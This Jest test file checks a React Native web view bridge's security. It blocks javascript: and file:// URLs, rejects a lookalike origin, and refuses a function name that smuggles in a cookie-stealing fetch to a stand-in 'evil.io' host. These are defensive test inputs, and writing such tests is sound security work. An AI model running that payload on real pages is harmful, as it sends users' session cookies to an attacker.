import { act, render } from '@testing-library/react-native';

import { PlatformWebView } from './platform_web_view';
import { fakeWebView, resetFakeWebView } from './testing/fake_react_native_webview';
import type { WebViewController, WebViewMessage } from './web_view_types';

jest.mock('react-native-webview', () => jest.requireActual('./testing/fake_react_native_webview'));

/** A page's global scope, as far as the scripts run in it reach. */
function fakePage(origin: string) {
  const posted: string[] = [];
  const calls: unknown[][] = [];
  const page: Record<string, unknown> = {
    location: { origin },
    ReactNativeWebView: { postMessage: (text: string) => posted.push(text) },
    onUserInfo: (...args: unknown[]) => calls.push(args),
  };
  const run = (script: string) => new Function('window', `with (window) { ${script} }`)(page);
  return { page, posted, calls, run };
}

function renderWebView(url: string) {
  const messages: WebViewMessage[] = [];
  let controller: WebViewController | undefined;
  render(
    <PlatformWebView
      url={url}
      channelName="flutterApp"
      onMessage={(message) => messages.push(message)}
      onReady={(c) => (controller = c)}
    />,
  );
  return { messages, controller: () => controller };
}

beforeEach(resetFakeWebView);

describe('PlatformWebView on phones', () => {
  it.each([
    ['https://m.example.com/v3/#/produceDetail?id=1', { uri: 'https://m.example.com/v3/#/produceDetail?id=1' }],
    ['javascript:alert(1)', { html: '' }],
    ['file:///data/user/0/app/files/token', { html: '' }],
    ['', { html: '' }],
  ])('opens %j as %j', (url, source) => {
    renderWebView(url);
    expect(fakeWebView.props?.source).toEqual(source);
  });

  it('gives the page a "flutterApp" channel that posts through the web view', () => {
    renderWebView('https://m.example.com/v3/');
    const page = fakePage('https://m.example.com');
    page.run(fakeWebView.props!.injectedJavaScriptBeforeContentLoaded!);
    (page.page.flutterApp as { postMessage: (text: string) => void }).postMessage('{"method":"getUserInfo"}');
    expect(page.posted).toEqual(['{"method":"getUserInfo"}']);
  });

  it('reports each message with the address of the page that sent it', () => {
    const view = renderWebView('https://m.example.com/v3/');
    act(() => fakeWebView.props!.onMessage!({ nativeEvent: { data: 'hello', url: 'https://m.example.com/v3/#/a' } }));
    expect(view.messages).toEqual([{ data: 'hello', pageUrl: 'https://m.example.com/v3/#/a' }]);
  });

  it('hands over a controller whose call reaches the page only while it is at the given origin', () => {
    const view = renderWebView('https://m.example.com/v3/');
    const json = '{"loginToken":"it\'s\\\\"}';
    view.controller()!.callPageFunction('onUserInfo', json, 'https://m.example.com');
    expect(fakeWebView.injected).toHaveLength(1);

    const samePage = fakePage('https://m.example.com');
    samePage.run(fakeWebView.injected[0]);
    expect(samePage.calls).toEqual([[json]]);

    const movedOn = fakePage('https://m.example.com.evil.io');
    movedOn.run(fakeWebView.injected[0]);
    expect(movedOn.calls).toEqual([]);
  });

  it('injects nothing for a function name that is not a plain identifier', () => {
    const view = renderWebView('https://m.example.com/v3/');
    view.controller()!.callPageFunction('fetch("https://evil.io/?t="+document.cookie);onUserInfo', '{}', 'https://m.example.com');
    expect(fakeWebView.injected).toEqual([]);
  });
});
